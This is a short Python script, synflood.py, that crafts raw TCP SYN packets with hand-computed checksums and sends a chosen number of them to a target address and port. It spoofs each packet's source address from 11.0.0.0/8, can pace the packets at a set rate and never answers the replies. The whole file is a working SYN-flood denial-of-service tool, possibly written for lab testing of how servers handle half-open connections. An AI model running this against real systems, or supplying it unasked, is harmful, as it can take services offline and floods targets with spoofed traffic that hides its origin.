#!/usr/bin/env python3
# synflood.py DST PORT COUNT [--from ADDR] [--first N] [--rate N]: sends COUNT TCP SYNs to
# DST:PORT through a raw socket (root) and never answers what comes back. Each SYN is of a flow
# of its own: from a new address of 11.0.0.0/8 with a new port (sources that do not exist), or
# with --from, from ADDR (one of this machine's own) with a new port. --first numbers the first
# flow (so that runs one after another use new flows); --rate paces the SYNs to N a second.
# Prints "sent COUNT" when done.
import argparse
import random
import socket
import struct
import sys
import time


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while s >> 16:
        s = (s & 0xFFFF) + (s >> 16)
    return ~s & 0xFFFF


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("dst")
    ap.add_argument("port", type=int)
    ap.add_argument("count", type=int)
    ap.add_argument("--from", dest="src")
    ap.add_argument("--first", type=int, default=0)
    ap.add_argument("--rate", type=float, default=0)
    a = ap.parse_args()
    dst = socket.inet_aton(a.dst)
    s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    rng = random.Random(1)
    start = time.monotonic()
    for i in range(a.first, a.first + a.count):
        if a.src:
            src = socket.inet_aton(a.src)
        else:
            src = struct.pack("!I", (11 << 24) | (i + 1))
        sport = 1024 + i % 64000
        seq = rng.getrandbits(32)
        # MSS 1460 as the one option, as a plain SYN carries.
        opts = struct.pack("!BBH", 2, 4, 1460)
        tcp = struct.pack("!HHIIBBHHH", sport, a.port, seq, 0, (5 + len(opts) // 4) << 4, 0x02,
                          65535, 0, 0) + opts
        pseudo = src + dst + struct.pack("!BBH", 0, socket.IPPROTO_TCP, len(tcp))
        tcp = tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]
        ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), 0, 0, 64, socket.IPPROTO_TCP, 0,
                         src, dst)
        s.sendto(ip + tcp, (a.dst, 0))
        if a.rate > 0:
            due = start + (i - a.first + 1) / a.rate
            wait = due - time.monotonic()
            if wait > 0:
                time.sleep(wait)
    print("sent %d" % a.count, flush=True)


if __name__ == "__main__":
    sys.exit(main())
